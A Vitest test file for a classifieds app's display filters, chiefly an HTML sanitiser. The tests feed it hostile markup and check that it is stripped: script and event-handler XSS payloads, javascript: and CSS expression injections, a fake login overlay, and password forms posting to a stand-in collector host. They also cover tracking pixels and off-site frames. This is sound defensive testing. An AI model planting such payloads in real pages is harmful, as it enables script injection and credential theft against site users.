// @vitest-environment jsdom
import { beforeAll, describe, expect, it, vi } from 'vitest';
import { adRate, currencyInt, drama, loadSanitiser, safeDescription } from './filters';

// Each non-digit followed by two more of itself is removed, which leaves the last two of a run: of
// the five marks in "WOW!!!!!" the first three go. The comparison is case-sensitive, so in "Aaaa"
// the run is only the three small letters and the result is "Aaa". Digits are exempt, since
// cutting them would change a price such as 9999.
describe('drama', () => {
  it.each([
    ['WOW!!!!!', 'WOW!!'],
    ['Smooooooth', 'Smooth'],
    ['1000', '1000'],
    ['Yes!!', 'Yes!!'],
    ['Aaaa', 'Aaa'],
    ['wait...   ok', 'wait..  ok'],
    ['line\n\n\n\nbreak', 'line\n\nbreak'],
    ['£££ 9999', '££ 9999'],
    ['', ''],
    [undefined, undefined],
  ])('%j becomes %j', (text, expected) => {
    expect(drama(text)).toBe(expected);
  });
});

describe('safeDescription before its sanitiser is loaded', () => {
  it('lets no markup through: all of it shows as text, line breaks kept', async () => {
    // The loaded sanitiser is kept in a module variable. Only a fresh copy of the module is sure
    // to start without it, whatever other tests have loaded.
    vi.resetModules();
    const fresh = await import('./filters');
    // The newline becomes <br/> before escaping, then the escaped form of exactly that tag is
    // turned back. The rest of the markup stays as entities.
    expect(fresh.safeDescription('<b onclick="x()">a</b>\nb')).toBe(
      '&lt;b onclick=&quot;x()&quot;&gt;a&lt;/b&gt;<br/>b',
    );
    // The load must be awaited: safeDescription is synchronous and picks its path by whether the
    // sanitiser is set at that moment.
    await fresh.loadSanitiser();
    expect(fresh.safeDescription('<b onclick="x()">a</b>')).toBe('<b>a</b>');
  });
});

describe('safeDescription', () => {
  // Returning the promise makes the runner wait for it. Without the load, the tests below would
  // get escaped text instead of markup.
  beforeAll(() => loadSanitiser());

  it('turns line breaks into at most two <br/> and replacement characters into blanks', () => {
    // Three breaks, one of them \r\n, become three <br/>, which are cut to two. The sanitiser
    // writes them back as <br>, hence the different spelling in the result.
    expect(safeDescription('First\r\n\n\nSecond')).toBe('First<br><br>Second');
    expect(safeDescription('a\uFFFDb')).toBe('a b');
    // Only \r\n and \n count as line breaks; a carriage return by itself passes through.
    expect(safeDescription('cr\ralone')).toBe('cr\ralone');
    // Breaks already written as tags count towards the limit too, in either letter case.
    expect(safeDescription('x<BR/><br/><br/>y')).toBe('x<br><br>y');
  });

  it('keeps formatting and removes scripts and unsafe attributes', () => {
    const html = safeDescription(
      '<p>Nice <b>flat</b></p><script>alert(1)</script><img src=x onerror="alert(2)"><a href="javascript:alert(3)">x</a>',
    );
    expect(html).toContain('<p>Nice <b>flat</b></p>');
    expect(html).not.toMatch(/script|onerror|javascript:/);
  });

  // A style attribute goes while its element and text stay; a style element goes together with its
  // content, inside SVG as well.
  it.each([
    ['<p style="background:url(javascript:alert(1))">a</p>', '<p>a</p>'],
    ['<div style="position:fixed;inset:0;z-index:99999;background:#fff">Log in</div>', '<div>Log in</div>'],
    ['<b STYLE="color:red">x</b>', '<b>x</b>'],
    ["<span style='width:expression(alert(1))'>y</span>", '<span>y</span>'],
    ['<style>ion-app{display:none}</style>z', 'z'],
    ['<svg><style>*{color:red}</style></svg>q', '<svg></svg>q'],
  ])('drops styles from %s', (hostile, expected) => {
    const html = safeDescription(hostile) ?? '';
    expect(html).toBe(expected);
    // States the rule apart from the expected texts, so a table row that wrongly allowed a style
    // would still fail.
    expect(html).not.toMatch(/style|url\(|expression/i);
  });

  // The app's own origin is jsdom's (http://localhost:3000); the service's bases are these two.
  const BASES = ['https://www.kestova.test', 'https://stage.kestova.test/uat'];

  // Form controls lose their tags but keep their readable text, as in "GoOneTwo", and a form aimed
  // at the app's own origin is no exception. Frames, objects and media leave nothing behind.
  // Pictures are judged by full origin, so localhost on port 3001 is foreign to an app on port
  // 3000. Attributes that would fetch from another host go singly where the element itself may
  // stay, as with srcset, ping and an SVG fill.
  it.each([
    [
      'a same-origin login form behind a button',
      '<form action="/jsonif.aspx" method="post"><input type="hidden" name="service" value="USERLOGIN"><input type="hidden" name="Username" value="crook@example.com"><button>Tap here for more photos</button></form>',
      'Tap here for more photos',
    ],
    [
      'a password field posting off-site',
      '<form action="https://collector.example/steal"><label>Password <input type="password" name="p"></label><input type="submit" value="Go"></form>',
      'Password ',
    ],
    [
      'controls outside a form',
      '<button formaction="https://collector.example/" form="f">Go</button><select name="s"><optgroup label="g"><option>One</option></optgroup></select><textarea>Two</textarea><input list="l"><datalist id="l"><option value="x"></option></datalist>',
      'GoOneTwo',
    ],
    ['a field set', '<fieldset><legend>Pick</legend><output>1</output></fieldset>', 'Pick1'],
    [
      'frames',
      '<iframe src="https://elsewhere.example/"></iframe>ok<frameset><frame src="https://elsewhere.example/"></frameset>',
      'ok',
    ],
    [
      'objects and embeds',
      '<object data="https://elsewhere.example/x.swf"><embed src="https://elsewhere.example/y"></object>ok',
      'ok',
    ],
    [
      'elements that redirect the page or load into it',
      '<base href="https://elsewhere.example/"><link rel="stylesheet" href="https://elsewhere.example/s.css"><meta http-equiv="refresh" content="0;url=https://elsewhere.example/">ok',
      'ok',
    ],
    ['a picture from another host', 'a<img src="https://tracker.example/p.gif" alt="x">b', 'ab'],
    ['a picture from a host without scheme', '<img src="//tracker.example/p.gif">', ''],
    ["a picture from another port of the app's host", '<img src="http://localhost:3001/p.gif">', ''],
    ['a data address that is no picture', '<img src="data:text/html,hello">', ''],
    [
      'a picture set naming another host',
      '<img src="https://www.kestova.test/a.jpg" srcset="https://tracker.example/a.jpg 2x">',
      '<img src="https://www.kestova.test/a.jpg">',
    ],
    [
      'a picture element with its source elsewhere',
      '<picture><source srcset="https://tracker.example/a.webp"><img src="/a.jpg"></picture>',
      '<picture><img src="/a.jpg"></picture>',
    ],
    [
      'video and sound',
      '<video poster="https://tracker.example/p.jpg" src="https://tracker.example/v.mp4"></video><audio src="https://tracker.example/a.mp3"></audio>ok',
      'ok',
    ],
    [
      'a table background',
      '<table background="https://tracker.example/bg.jpg"><tr><td background="https://tracker.example/c.jpg">x</td></tr></table>',
      '<table><tbody><tr><td>x</td></tr></tbody></table>',
    ],
    [
      'SVG pictures',
      '<svg><image href="https://tracker.example/i.png"></image><image xlink:href="https://tracker.example/j.png"></image><filter id="f"><feImage href="https://tracker.example/k.png"></feImage></filter></svg>',
      '<svg><filter id="f"></filter></svg>',
    ],
    [
      'SVG attributes that fetch through styles',
      '<svg><rect fill="url(https://tracker.example/p.svg#g)"></rect><rect mask="\\75rl(https://tracker.example/m.svg#m)"></rect><g cursor="url(https://tracker.example/c.cur), auto"></g></svg>',
      '<svg><rect></rect><rect></rect><g></g></svg>',
    ],
    [
      'a link that pings',
      '<a href="https://elsewhere.example/" ping="https://tracker.example/ping">more</a>',
      '<a href="https://elsewhere.example/">more</a>',
    ],
  ])('drops %s', (_, hostile, expected) => {
    expect(safeDescription(hostile, BASES)).toBe(expected);
  });

  // The result must equal the input exactly, so these rows are written the way the DOM serialises
  // them: double-quoted attributes, no slash on img, and an explicit end tag on rect. Relative
  // addresses count as the app's own origin, and url(#g) is kept because it points into the
  // description itself.
  it.each([
    ['the service', '<img src="https://www.kestova.test/images/ads/1/1.jpg?preset=det-main">'],
    ['the staging service', '<img src="https://stage.kestova.test/uat/images/ads/2/1.jpg">'],
    [
      "the app's own origin",
      '<img src="/images/ads/3/1.jpg"><img src="http://localhost:3000/img/no-image.png">',
    ],
    ['a data address', '<img src="data:image/png;base64,iVBORw0KGgo=">'],
    ['the description itself', '<svg><rect fill="url(#g)"></rect><rect fill="url(\'#g\') red"></rect></svg>'],
  ])('keeps pictures from %s', (_, html) => {
    expect(safeDescription(html, BASES)).toBe(html);
  });

  // Both values return before any replacement or sanitising, so undefined stays undefined and does
  // not become an empty text.
  it('leaves absent and empty texts unchanged', () => {
    expect(safeDescription('')).toBe('');
    expect(safeDescription(undefined)).toBeUndefined();
  });
});

describe('money', () => {
  // The amount is formatted with two decimals and then loses them: 99.99 becomes "£99.99" and then
  // "£99", where rounding would give "£100". Numeric texts are converted first, so '1250' formats
  // like the number.
  it.each([
    [0, '£0'],
    [1250, '£1,250'],
    [99.99, '£99'],
    [1234567, '£1,234,567'],
    ['1250', '£1,250'],
  ])('currencyInt(%j) is %s', (amount, expected) => {
    expect(currencyInt(amount, '£')).toBe(expected);
  });

  // The test for "FREE" is strict equality with the number 0, made before any conversion. The text
  // '0' fails it and is formatted as an ordinary amount.
  it.each([
    [0, 'FREE'],
    [0.5, '£0.50'],
    [12.5, '£12.50'],
    ['0', '£0.00'],
  ])('adRate(%j) is %s', (amount, expected) => {
    expect(adRate(amount, '£')).toBe(expected);
  });

  // An amount that cannot be read gives an empty text rather than a zero, so a missing price does
  // not appear as "£0" or "FREE".
  it('shows nothing for absent or non-numeric amounts', () => {
    expect(currencyInt(undefined)).toBe('');
    expect(currencyInt('POA')).toBe('');
    expect(adRate(null)).toBe('');
  });
});
